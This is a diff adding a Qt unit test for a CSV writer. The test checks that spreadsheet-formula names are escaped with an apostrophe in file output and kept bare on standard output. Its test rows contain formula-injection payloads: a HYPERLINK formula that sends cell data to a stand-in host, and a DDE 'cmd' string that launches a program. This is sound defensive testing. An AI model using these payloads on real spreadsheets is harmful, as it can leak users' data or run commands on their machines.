@@ -60,6 +60,8 @@ private Q_SLOTS:
     void summary_lists_the_same_level_gases_and_leaves_a_blocked_source_unadopted();
     void names_with_commas_quotes_and_line_breaks_survive_data();
     void names_with_commas_quotes_and_line_breaks_survive();
+    void names_a_spreadsheet_would_run_are_guarded_in_the_file_only_data();
+    void names_a_spreadsheet_would_run_are_guarded_in_the_file_only();
     void file_write_is_atomic_and_reports_failure();
     void rows_that_do_not_count_have_no_line_and_no_sheet_data();
     void rows_that_do_not_count_have_no_line_and_no_sheet();
@@ -270,6 +272,75 @@ void CsvWriterTest::names_with_commas_quotes_and_line_breaks_survive()
         QCOMPARE(reading.records[0].row[Column::Source], name);
         QCOMPARE(reading.records[0].row[Column::Gas], name);
     }
+}
+
+void CsvWriterTest::names_a_spreadsheet_would_run_are_guarded_in_the_file_only_data()
+{
+    // The name as typed, and its field in the file for spreadsheets. Names are trimmed
+    // before they are written, so the tab of "\t=3+3" is gone and the = behind it is
+    // what must be guarded.
+    QTest::addColumn<QString>("name");
+    QTest::addColumn<QString>("field");
+    QTest::newRow("hyperlink") << "=HYPERLINK(\"http://evil.invalid/?\"&A1,\"click\")"
+                               << "\"'=HYPERLINK(\"\"http://evil.invalid/?\"\"&A1,\"\"click\"\")\"";
+    QTest::newRow("dde") << "+cmd|' /C calc'!A0" << "'+cmd|' /C calc'!A0";
+    QTest::newRow("at") << "@SUM(1+1)" << "'@SUM(1+1)";
+    QTest::newRow("minus, a workshop") << "-1#车间" << "'-1#车间";
+    QTest::newRow("tab, then =") << "\t=3+3" << "'=3+3";
+    // A name that already starts with the guard keeps its own apostrophe.
+    QTest::newRow("guarded already") << "'=1" << "''=1";
+    QTest::newRow("apostrophe, plain") << "'车间" << "'车间";
+    QTest::newRow("= inside") << "车间=1" << "车间=1";
+}
+
+void CsvWriterTest::names_a_spreadsheet_would_run_are_guarded_in_the_file_only()
+{
+    QFETCH(QString, name);
+    QFETCH(QString, field);
+    ProjectDocument doc;
+    // A second gas of the same level, so that the summary names the gases in all three
+    // of its text fields.
+    doc.rows = {test::MakeRow({name, name, QStringLiteral("1000"), QStringLiteral("3"),
+                               QStringLiteral("0.15"), QStringLiteral("有"), QStringLiteral("大于"),
+                               QString(), QStringLiteral("10")}),
+                test::MakeRow({name, QStringLiteral("氨"), QStringLiteral("1000"), QStringLiteral("3"),
+                               QStringLiteral("0.15"), QStringLiteral("有"), QStringLiteral("大于"),
+                               QString(), QStringLiteral("10")})};
+    const ProjectResult result = Evaluate(doc.rows, doc.raiseRule);
+    QVERIFY(result.rows[0].Good() && result.rows[1].Good());
+    const QString trimmed = name.trimmed();
+
+    // The file: both names guarded, every number bare; the import gives the names back.
+    const QByteArray file = RowsCsv(result, CsvFlavour::File);
+    const QByteArray line = (QStringLiteral("\r\n1,") + field + QLatin1Char(',') + field
+                             + QStringLiteral(",1000,3,0.15,有,大于,,10,I,"))
+                                .toUtf8();
+    QVERIFY2(file.contains(line), file.constData());
+    QCOMPARE(test::CheckRowsCsv(file, doc, CsvFlavour::File), QString());
+    const CsvReading reading = ReadCsv(file);
+    QVERIFY(!reading.failure);
+    QCOMPARE(reading.records.size(), std::size_t{2});
+    QCOMPARE(reading.records[0].row[Column::Source], trimmed);
+    QCOMPARE(reading.records[0].row[Column::Gas], trimmed);
+    const QByteArray summary = SummaryCsv(result, CsvFlavour::File);
+    const QByteArray same = FormulaGuarded(trimmed + QStringLiteral(";氨")).toUtf8();
+    QVERIFY2(summary.contains((QStringLiteral("\r\n") + field + QStringLiteral(",2,") + field + QLatin1Char(','))
+                                  .toUtf8()),
+             summary.constData());
+    QVERIFY2(summary.contains(QByteArray(",") + CsvField(QString::fromUtf8(same)).toUtf8() + ",yes,"),
+             summary.constData());
+
+    // Standard output is data for scripts: the names as they are.
+    const QByteArray stream = RowsCsv(result, CsvFlavour::Stream);
+    const QByteArray bare = CsvField(trimmed).toUtf8();
+    QVERIFY2(stream.contains("\n1," + bare + "," + bare + ",1000,"), stream.constData());
+    QVERIFY2(SummaryCsv(result, CsvFlavour::Stream).contains("\n" + bare + ",2," + bare + ","),
+             stream.constData());
+    const CsvReading back = ReadCsv(stream);
+    QVERIFY(!back.failure);
+    // Only a guard the writer could have added is dropped: the bare name "'=1" reads as
+    // "=1", which is why the file writes it "''=1".
+    QCOMPARE(back.records[0].row[Column::Source], FormulaUnguarded(trimmed));
 }
 
 void CsvWriterTest::file_write_is_atomic_and_reports_failure()
